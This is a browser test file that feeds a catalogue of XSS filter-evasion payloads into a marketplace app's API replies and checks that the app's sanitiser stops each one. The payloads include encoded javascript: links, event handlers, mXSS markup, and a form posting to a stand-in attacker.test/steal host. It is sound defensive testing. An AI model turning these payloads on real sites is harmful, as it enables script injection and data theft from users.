/*
 * Feeds script-bearing markup into the app through intercepted API replies and checks in a real
 * browser that none of it runs, loads anything or navigates. A watcher set up before the page
 * opens collects the evidence in one record: calls of a planted function, dialogs, requests to
 * other hosts and policy violations. The tests then load a screen, wait for its content, let it
 * settle and assert that the record is empty. The first group serves one fixed hostile listing;
 * the second lets the server answer and rewrites the text in its replies, screen by screen.
 */
import type { Page } from '@playwright/test';
import { FORUMS, PEOPLE, TOPICS } from '../server/community-fixtures';
import { FIXTURES } from '../server/fixtures';
import { ACCOUNT_FIXTURES } from '../server/seeds/account';
import { AUCTIONS } from '../server/seeds/auction-fixtures';
import { CQ_REQUESTS } from '../server/seeds/cq-fixtures';
import { DISCOVERY_FIXTURES } from '../server/seeds/discovery-fixtures';
import { KRT_FIXTURES } from '../server/seeds/krt-fixtures';
import { expect, logInWhenAsked, presentedAlert, settled, test, visiblePage, visibleTitle } from './support';

// Every way markup could run script, load from elsewhere or navigate the app.
const HOSTILE_HTML = [
  '<script>window.__xss("script")</script>',
  '<img src="x" onerror="window.__xss(\'img\')">',
  '<svg onload="window.__xss(\'svg\')"><circle r="5"></circle></svg>',
  '<div class="clicky" onclick="window.__xss(\'onclick\')" onmouseover="window.__xss(\'hover\')">hover me</div>',
  '<a class="js-link" href="javascript:window.__xss(\'href\')">js link</a>',
  '<a class="js-link-entity" href="jav&#x09;ascript:window.__xss(\'entity\')">entity link</a>',
  '<a class="data-link" href="data:text/html,<script>parent.__xss(\'data\')</script>">data link</a>',
  '<iframe src="javascript:window.__xss(\'iframe\')"></iframe>',
  '<img src="https://tracker.test/pixel.gif">',
  '<style>@import url("https://attacker.test/x.css"); body { background: url("https://attacker.test/bg.png") }</style>',
  '<form action="https://attacker.test/steal"><input name="q" value="x"><button class="form-button">send</button></form>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss(\'mxss\')"></style></mglyph></table></mtext></math>',
  '<object data="javascript:window.__xss(\'object\')"></object>',
  '<body onload="window.__xss(\'body\')">',
  '<p>Plain <b>bold</b> text.</p>',
  '<a class="safe-link" href="https://example.test/manual.pdf">safe link</a>',
].join('\n');

// Shown as text: the payload must read as the characters it is.
const HOSTILE_TEXT = '<img src=x onerror="window.__xss(\'text\')"><script>window.__xss("text")</script>';

const ID = 1018;

const MEDIA_HOSTS = new Set(['https://www.paypalobjects.com', 'https://maps.googleapis.com']);

/**
 * Besides plain text fields, currency_symbol and comments_html carry the full markup set. Other
 * values aim at one spot each: price starts as a number and goes on as a tag, phone is a script
 * link, uid and the first award's logo try to close their attribute with a quote, and the second
 * award's small picture is a protocol-relative address on another host.
 */
function hostileListing(): Record<string, unknown> {
  return {
    id: ID,
    type: 'part',
    listing_name: HOSTILE_TEXT,
    listing_title: HOSTILE_TEXT,
    has_photo: 0,
    visible: true,
    expired: false,
    paypal: 0,
    wanted: 0,
    quantity: 3,
    price: '100<img src=x onerror="window.__xss(\'price\')">',
    price_label: HOSTILE_TEXT,
    currency_symbol: HOSTILE_HTML,
    currency_name: HOSTILE_TEXT,
    dealer_price: HOSTILE_TEXT,
    condition: 'used',
    condition_display: HOSTILE_TEXT,
    part_number: HOSTILE_TEXT,
    in_stock: 1,
    dateupdated: HOSTILE_TEXT,
    preference: 1,
    firstname: HOSTILE_TEXT,
    lastname: HOSTILE_TEXT,
    company: HOSTILE_TEXT,
    country_code: '1',
    phone: 'javascript:window.__xss("tel")',
    country: HOSTILE_TEXT,
    uid: 'x"><img src=x onerror="window.__xss(\'uid\')">',
    rating: 4,
    ratings_count: HOSTILE_TEXT,
    description: HOSTILE_TEXT,
    comments_html: HOSTILE_HTML,
    specs: [{ attribute: HOSTILE_TEXT, val: HOSTILE_TEXT }],
    weight: 10,
    weight_units: HOSTILE_TEXT,
    gtin_type: HOSTILE_TEXT,
    gtin_value: HOSTILE_TEXT,
    awards: [
      {
        name: 'PLM Booth',
        full_name: HOSTILE_TEXT,
        logo: '/images/x.png" onerror="window.__xss(\'award\')',
        owner: 5,
      },
      {
        name: 'Other',
        full_name: 'Other',
        small: '//tracker.test/award.png',
        logo: 'javascript:window.__xss("logo")',
      },
    ],
    webstore: 0,
  };
}

interface Watch {
  /** Calls of the exposed `__xss` function: script that ran. */
  calls: string[];
  dialogs: string[];
  /**
   * Addresses requested from other hosts. One request to a blocked host can be entered twice, by
   * the request listener and by the route, so judge this list by being empty, not by its length.
   */
  foreign: string[];
  /** What the page's Content-Security-Policy refused, directive first. */
  csp: string[];
}

/**
 * Must be awaited before the page is opened: init scripts take effect from the next navigation on,
 * and routes do not catch requests already made. The returned record goes on being filled by
 * callbacks during the test, so read it only after the page has settled.
 */
async function watch(page: Page): Promise<Watch> {
  const seen: Watch = { calls: [], dialogs: [], foreign: [], csp: [] };
  await page.exposeFunction('__xssReport', (label: string) => seen.calls.push(label));
  await page.exposeFunction('__cspReport', (text: string) => seen.csp.push(text));
  // Runs in each new document before the page's own scripts, and in child frames too, so payloads
  // that run inside an iframe or call parent.__xss are heard as well.
  await page.addInitScript(() => {
    const w = window as unknown as {
      __xss: (label: string) => void;
      __xssReport: (label: string) => void;
      __cspReport: (text: string) => void;
    };
    w.__xss = (label: string) => void w.__xssReport(String(label));
    document.addEventListener(
      'securitypolicyviolation',
      (e) => void w.__cspReport(`${e.violatedDirective} ${e.blockedURI}`),
    );
  });
  page.on('dialog', (dialog) => {
    seen.dialogs.push(dialog.message());
    // With a dialog listener in place Playwright no longer closes dialogs itself, and an open one
    // would block the page.
    void dialog.dismiss();
  });
  page.on('request', (request) => {
    const url = new URL(request.url());
    if (/^(data|blob|about):/.test(url.protocol)) return;
    // the payment button's picture and a booth's map come from hosts the policy names
    if (MEDIA_HOSTS.has(url.origin)) return;
    // The listener belongs to this page alone: what a popup requests is not recorded here, so the
    // safe link opened outside leaves the list empty.
    if (url.hostname !== '127.0.0.1') seen.foreign.push(request.url());
  });
  // Nothing may reach these; if something tries, it is recorded and goes nowhere.
  await page.context().route(/^[a-z]+:\/\/([^/]*\.)?(attacker|tracker)\.test(:\d+)?\//, async (route) => {
    seen.foreign.push(route.request().url());
    await route.abort();
  });
  // Answers the harmless outside link locally, so the popup reaches its address without a network.
  // The route sits on the context because the popup is a page of its own.
  await page
    .context()
    .route('https://example.test/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>outside</title>' }),
    );
  await page.route('**/ajax/requests/api/json/listing.json?*', (route) =>
    route.fulfill({ contentType: 'application/json', body: JSON.stringify(hostileListing()) }),
  );
  return seen;
}

/**
 * Loads the policy had to stop. Inline handlers are left out: the sanitiser
 * parses the hostile text in an inert document, and Chromium reports the
 * handlers it meets there although none can run; that none reached the page
 * is what `handlersInPage` checks.
 */
function blockedLoads(seen: Watch): string[] {
  // The trailing space ends the directive name, so only script-src-attr entries are dropped; an
  // entry for script-src-elem stays and fails the test.
  return seen.csp.filter((v) => !v.startsWith('script-src-attr '));
}

/** Event-handler attributes and script links anywhere in the page, shadow roots included. */
async function handlersInPage(page: Page): Promise<string[]> {
  return page.evaluate(() => {
    const found: string[] = [];
    const visit = (root: Document | ShadowRoot) => {
      for (const el of root.querySelectorAll('*')) {
        for (const attr of el.attributes) {
          // Browsers ignore tabs and line breaks inside a link's scheme and blanks before it, so
          // these are removed first: two spaces and JaVaScRiPt: become javascript: and are found.
          // Entities need no handling, as attr.value is already decoded.
          const value = attr.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase();
          // The scheme is tested on all attributes, not just href, so even a harmless data:
          // picture on a screen would be reported.
          if (attr.name.startsWith('on') || /^(javascript|data|vbscript):/.test(value)) {
            found.push(`<${el.localName} ${attr.name}="${attr.value.slice(0, 60)}">`);
          }
        }
        // querySelectorAll does not look into shadow trees, so each open root is visited on its
        // own; otherwise the insides of web components would go unchecked.
        if (el.shadowRoot) visit(el.shadowRoot);
      }
    };
    visit(document);
    return found;
  });
}

/**
 * The assertions look once and do not retry, so the hostile content must be rendered and the page
 * at rest before the call; an empty record proves nothing earlier.
 */
function expectNothingRan(seen: Watch): void {
  expect(seen.calls).toEqual([]);
  expect(seen.dialogs).toEqual([]);
  expect(seen.foreign).toEqual([]);
  expect(blockedLoads(seen)).toEqual([]);
}

test.describe('server HTML and text from a hostile listing', () => {
  test('renders as inert formatting and plain text', async ({ page }) => {
    const seen = await watch(page);
    await page.goto(`/tab/listing/${ID}`);
    await expect(visibleTitle(page)).toHaveText(`Listing #${ID}`);
    const listing = visiblePage(page);
    const comments = listing.locator('app-server-html.comments');
    // The bold word comes from a harmless paragraph of the payload. Waiting for it proves that the
    // comments were rendered, since the zero counts below would also pass on an empty page.
    await expect(comments.locator('b')).toHaveText('bold');

    // Text fields keep their characters.
    await expect(listing.locator('.heading')).toHaveText(HOSTILE_TEXT);
    // Had the payload been inserted as markup, its tags would be missing from the element's text
    // and the match would fail.
    await expect(listing.locator('.plain-description')).toHaveText(HOSTILE_TEXT);

    // Nothing that runs or loads survives in any server-HTML field.
    for (const field of [comments, listing.locator('.price app-server-html')]) {
      await expect(
        field.locator('script, iframe, object, embed, svg, math, style, form, img, body'),
      ).toHaveCount(0);
      await expect(field.locator('[onerror], [onload], [onclick], [onmouseover]')).toHaveCount(0);
      await expect(field.locator('a[href^="javascript:" i], a[href^="data:" i]')).toHaveCount(0);
    }
    await expect(listing.locator('[onerror], [onload], [onclick]')).toHaveCount(0);
    const phone = await listing.locator('a.phone').getAttribute('href');
    // The phone value in the reply is a script link. Its letters, quotes and brackets must be
    // gone, leaving tel: with dial characters or nothing after it.
    expect(phone).toMatch(/^tel:[0-9+*#,;]*$/);

    // Classes and handlers are stripped: the element is found by its text.
    await comments.getByText('hover me').hover();
    await comments.getByText('hover me').click();
    await settled(page);
    expect(await handlersInPage(page)).toEqual([]);
    expectNothingRan(seen);
  });

  test('a javascript: link opens nothing and does not navigate; an https link opens outside', async ({
    page,
  }) => {
    const seen = await watch(page);
    await page.goto(`/tab/listing/${ID}`);
    const listing = visiblePage(page);
    const comments = listing.locator('app-server-html.comments');
    await expect(comments.locator('b')).toHaveText('bold');
    const before = page.url();

    // Collected for the whole context, so a new tab counts too. The list is checked before the
    // safe link is clicked, because that click adds a popup to it.
    const popups: string[] = [];
    page.context().on('page', (p) => popups.push(p.url()));
    for (const name of ['js link', 'entity link', 'data link']) {
      const link = comments.getByText(name);
      if ((await link.count()) === 0) continue; // dropped whole by the sanitiser
      await link.click();
      await settled(page);
      expect(page.url(), name).toBe(before);
    }
    expect(popups).toEqual([]);
    expect(seen.calls).toEqual([]);

    // Waiting starts before the click and is awaited after it; a popup that opened before the wait
    // began would be missed and the test would time out.
    const popup = page.waitForEvent('popup');
    await comments.getByText('safe link').click();
    const outside = await popup;
    await outside.waitForURL('https://example.test/manual.pdf');
    expect(page.url()).toBe(before);
    expectNothingRan(seen);
  });

  test('an action reply with markup in its status and text runs nothing', async ({ page }) => {
    const seen = await watch(page);
    // Answers in place of the contact endpoint, so the message goes no further. Both fields are
    // hostile, which covers whichever one the app puts into the alert.
    await page.route('**/ajax/requests/api/json/private/listing/email.json', (route) =>
      route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({ status: HOSTILE_TEXT, msg: HOSTILE_HTML }),
      }),
    );
    await page.goto(`/tab/listing/${ID}`);
    const listing = visiblePage(page);
    await listing.locator('ion-button.contact').first().click();
    const contact = page.locator('ion-modal.contact-sheet').filter({ visible: true });
    await contact.locator('ion-textarea textarea').fill('Hello');
    await contact.locator('ion-button.send').click();
    const alert = await presentedAlert(page);
    await expect(alert.locator('script, img, svg, iframe, [onerror], [onload]')).toHaveCount(0);
    await settled(page);
    expect(await handlersInPage(page)).toEqual([]);
    expectNothingRan(seen);
  });
});

// ---------------------------------------------------------------------------
// Every screen that shows server text, with every text field of every reply
// turned hostile: each field gets one kind of filter-evasion markup in turn,
// and fields that are formatted text get all of them at once.

// The kinds of the XSS filter evasion catalogue: script tags, event handlers,
// script and data links (plain, spaced, entity-encoded), SVG and MathML,
// style and expression(), broken and misnested tags, <base>, <meta refresh>,
// srcset and other remote loads, form and button actions.
const EVASIONS = [
  `<script>window.__xss('script')</script>xss`,
  `<ScRiPt>window.__xss('case')</sCrIpT>xss`,
  `<IMG SRC=x onerror="window.__xss('img')">xss`,
  `<img/src="x"/onerror=window.__xss('slash')>xss`,
  `<svg/onload=window.__xss('svg')>xss`,
  `<svg><script>window.__xss('svg-script')</script></svg>xss`,
  `<svg><a xlink:href="javascript:window.__xss('svg-link')"><text x="9" y="9">xss</text></a></svg>`,
  `<svg><animate onbegin="window.__xss('animate')" attributeName="x" dur="1s"/></svg>xss`,
  `<math><mtext><table><mglyph><style><img src=x onerror="window.__xss('mxss')"></style></mglyph></table></mtext></math>xss`,
  `<a href="javascript:window.__xss('href')">xss</a>`,
  `<a href="  JaVaScRiPt:window.__xss('spaced')">xss</a>`,
  `<a href="jav&#x09;ascript:window.__xss('tab')">xss</a>`,
  `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__xss('decimal')">xss</a>`,
  `<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;window.__xss('hex')">xss</a>`,
  `<a href="javascript&colon;window.__xss('colon')">xss</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX194c3MoJ2RhdGEnKTwvc2NyaXB0Pg==">xss</a>`,
  `<iframe src="javascript:window.__xss('iframe')"></iframe><iframe srcdoc="<script>parent.__xss('srcdoc')</script>"></iframe>xss`,
  `<object data="javascript:window.__xss('object')"></object><embed src="https://attacker.test/x.swf">xss`,
  `<div style="background:url(javascript:window.__xss('style-url'))">xss</div>`,
  `<div style="width: expression(window.__xss('expression'))">xss</div>`,
  `<style>@import 'https://attacker.test/x.css'; *{background:url(https://attacker.test/bg.png)}</style>xss`,
  `<link rel="stylesheet" href="https://attacker.test/x.css">xss`,
  `<img src="https://tracker.test/pixel.gif">xss`,
  `<img src=x srcset="https://tracker.test/a.png 1x, https://tracker.test/b.png 2x">xss`,
  `<picture><source srcset="https://tracker.test/c.png"><img src=x></picture>xss`,
  `<video poster="https://tracker.test/v.png"><source onerror="window.__xss('video')"></video>xss`,
  `<base href="https://attacker.test/">xss`,
  `<meta http-equiv="refresh" content="0;url=javascript:window.__xss('meta')">xss`,
  `<form action="https://attacker.test/steal"><button formaction="javascript:window.__xss('formaction')">xss</button></form>`,
  `<input autofocus onfocus="window.__xss('focus')">xss`,
  `<details open ontoggle="window.__xss('toggle')">xss</details>`,
  `<<SCRIPT>window.__xss('broken');//<</SCRIPT>xss`,
  `<IMG """><SCRIPT>window.__xss('quotes')</SCRIPT>">xss`,
  `<BODY ONLOAD=window.__xss('body')>xss`,
  `<noscript><p title="</noscript><img src=x onerror=window.__xss('noscript')>">xss</p></noscript>`,
  `<template><img src=x onerror=window.__xss('template')></template>xss`,
  `<table background="javascript:window.__xss('table')"><tr><td>xss</td></tr></table>`,
  `%3Cscript%3Ewindow.__xss('url-encoded')%3C/script%3E xss`,
  `&lt;img src=x onerror=window.__xss('escaped')&gt; xss`,
  `<a href="https://attacker.test/" ping="https://tracker.test/ping" id="location" name="cookie">xss</a>`,
];

/** Members holding formatted text: they get every kind at once. */
const FORMATTED = /html|description|comments?$|body|^msg$|message|content|text$/i;
/** Members always shown as text. */
const SHOWN =
  /name|title|subject|desc|comment|body|msg|message|text|html|company|city|state|country|label|note|terms|caption|question|answer|summary|content|display|headline|byline|location/i;
/** Members the screens need as they are to work at all. */
const STRUCTURAL =
  /^(status|type|t|token|epoch|version|check|currency|mode|kind|section|by|sort|order)$|(^|_)(id|uid|aid|tid|pid)$|url|link|href|photo|image|img|logo|src|icon|email|phone|zip|date|time|_at$/i;

/**
 * Shared by the replies handled in this worker process and never reset, so which kind a field gets
 * depends on the order in which replies arrive. A failure from a full run may not show up when its
 * test runs alone.
 */
let evasion = 0;
/**
 * The rules are tried in order and the first match decides: photo_caption contains photo, so it
 * counts as structural and stays as it is. The original value is kept in front of the payload.
 * Acme under company becomes Acme plus one payload, while used under condition is returned
 * unchanged, because that key is not a shown one and the value has no blank.
 */
function hostile(value: string, key: string): string {
  if (STRUCTURAL.test(key)) return value;
  // Formatted members are handled before the checks for blanks, dates and numbers, so even an
  // empty description gets the full set.
  if (FORMATTED.test(key)) return `${value}${EVASIONS.join('\n')}`;
  const shown = SHOWN.test(key) || /\s/.test(value);
  // Blank values, values that begin with a date and values made only of digits and number signs,
  // such as $1,200.50, stay intact even under a shown key, since a markup tail would make them
  // unparsable.
  if (!shown || /^\s*$/.test(value) || /^\d{4}-\d\d-\d\d/.test(value) || /^[\d\s.,:$%+-]+$/.test(value)) {
    return value;
  }
  // The counter goes up with each field treated this way and wraps around the 40 kinds: 39 takes
  // the last, 40 the first again.
  return `${value}${EVASIONS[evasion++ % EVASIONS.length]}`;
}

/**
 * Builds a new value and leaves the parsed reply untouched. Object members are judged by their own
 * key, while array items inherit the key of the array, so strings listed under comments are judged
 * as comments. Numbers, booleans and null pass through; the truth test is needed because typeof
 * null is also object.
 */
function poison(value: unknown, key = ''): unknown {
  if (typeof value === 'string') return hostile(value, key);
  if (Array.isArray(value)) return value.map((item) => poison(item, key));
  if (value && typeof value === 'object') {
    return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, poison(v, k)]));
  }
  return value;
}

/** Every JSON reply of the API to a read turned hostile on its way to the app. */
async function poisonReplies(page: Page): Promise<void> {
  await page.route('**/ajax/requests/api/json/**', async (route) => {
    // Other methods go on to the next matching handler or the server, so the reply to a post is
    // not rewritten here.
    if (route.request().method() !== 'GET') return route.fallback();
    const response = await route.fetch();
    const type = response.headers()['content-type'] ?? '';
    if (!type.includes('json')) return route.fulfill({ response });
    let body: unknown;
    try {
      body = await response.json();
    } catch {
      return route.fulfill({ response });
    }
    return route.fulfill({ response, json: poison(body) });
  });
}

interface Screen {
  name: string;
  path: string;
  /** Who logs in when the screen asks. */
  account?: { email: string; password: string };
  /** What opens the login sheet, when the screen does not open it itself. */
  logIn?: string;
  /** The tap that leads on from the opened path to the screen. */
  open?: (page: Page) => Promise<void>;
}

/** Taps the first row of that kind on the shown page. */
const firstRow = (rows: string) => async (page: Page) => {
  // A loading overlay lies over the page and would take the tap, so it has to be gone first.
  await expect(page.locator('ion-loading')).toHaveCount(0);
  await visiblePage(page).locator(rows).first().click();
};

const K = KRT_FIXTURES;
const D2 = DISCOVERY_FIXTURES;
/**
 * The name becomes the test title, so names must differ. A person fixture can serve as the account
 * because it carries email and password.
 */
const SCREENS: Screen[] = [
  { name: 'a category level', path: '/tab/browse/equipment?t=equipment' },
  {
    name: 'the listing browser',
    path: `/tab/browse/equipment/${FIXTURES.types.many.id}?name=${encodeURIComponent(FIXTURES.types.many.name)}&t=Equipment`,
  },
  { name: 'a listing with photos', path: `/tab/listing/${FIXTURES.listings.withPhotos.id}` },
  { name: 'a part listing', path: `/tab/listing/${FIXTURES.listings.part}` },
  { name: 'an auction with every seller text', path: `/tab/auction/${AUCTIONS.noBids.id}` },
  { name: 'an auction with bids', path: `/tab/auction/${AUCTIONS.endingSoon.id}` },
  { name: 'a private sale', path: `/tab/sale/${K.sales.open.id}` },
  { name: 'an RFP', path: `/tab/rfp/${K.rfps.open.id}` },
  { name: 'a parts request', path: `/tab/cq/${CQ_REQUESTS.clearfund.id}` },
  { name: 'the service kinds', path: '/tab/browse/service?t=gservice' },
  {
    name: 'a service’s booths',
    path: `/tab/browse/service/${D2.services.repair.id}?name=${encodeURIComponent(D2.services.repair.name)}`,
  },
  { name: 'a gold booth', path: `/tab/browse/service/booth/${D2.booths.gold}` },
  { name: 'a webstore', path: `/tab/webstore/${D2.webstores.gold.owner}` },
  { name: 'the models of a type', path: `/tab/browse/models/${D2.models.type.id}?name=Anesthesia` },
  { name: 'a model', path: `/tab/browse/models/model/${D2.models.threePhotos.id}` },
  { name: 'the forums', path: '/tab/browse/forums/' },
  { name: 'a forum', path: `/tab/browse/forums/${FORUMS.general.id}` },
  { name: 'a topic with nested comments', path: `/tab/browse/forums/topic/${TOPICS.nested.id}` },
  { name: 'a person', path: `/tab/people/${PEOPLE.popular.id}` },
  { name: 'a person’s ratings', path: `/tab/people/ratings/${PEOPLE.popular.id}` },
  { name: 'a person’s forum posts', path: `/tab/people/forums/${PEOPLE.elena.id}` },
  { name: 'a person’s reviews', path: `/tab/people/reviews/${PEOPLE.elena.id}` },
  { name: 'the news', path: '/tab/news' },
  { name: 'a story', path: `/tab/news/${D2.news.linked.id}` },
  { name: 'the inbox', path: '/tab/email/inbox', account: PEOPLE.avery },
  {
    name: 'a message',
    path: '/tab/email/inbox',
    account: PEOPLE.avery,
    open: firstRow('ion-item.message'),
  },
  { name: 'the account hub', path: '/tab/my/', account: FIXTURES.member, logIn: 'Log In' },
  { name: 'my listings', path: '/tab/my/listings', account: ACCOUNT_FIXTURES.lister },
  { name: 'my parts requests', path: '/tab/my/cq_kln', account: ACCOUNT_FIXTURES.everything },
];

test.describe('every screen that shows server text, with hostile text in every field', () => {
  for (const screen of SCREENS) {
    test(screen.name, async ({ page }) => {
      const seen = await watch(page);
      const warnings: string[] = [];
      page.on('console', (message) => {
        if (/saniti[sz]|DOMPurify|Ionicons Warning|TrustedTypes? policy/i.test(message.text())) {
          warnings.push(message.text());
        }
      });
      // the hostile listing of the other tests stays; every other reply is poisoned here
      await page.unroute('**/ajax/requests/api/json/listing.json?*');
      await poisonReplies(page);
      await page.goto(screen.path);
      if (screen.logIn) await visiblePage(page).getByRole('button', { name: screen.logIn }).click();
      if (screen.account) await logInWhenAsked(page, screen.account);
      await screen.open?.(page);
      await expect(page.locator('ion-loading')).toHaveCount(0);
      // the hostile text reached the screen, shown as the characters it is
      await expect(visiblePage(page)).toContainText('xss');
      // The wait above shows that hostile text arrived. Settling then gives delayed handlers, such
      // as an image error or an animation start, time to fire before the checks.
      await settled(page);
      expect(await handlersInPage(page)).toEqual([]);
      expectNothingRan(seen);
      expect(warnings).toEqual([]);
    });
  }
});
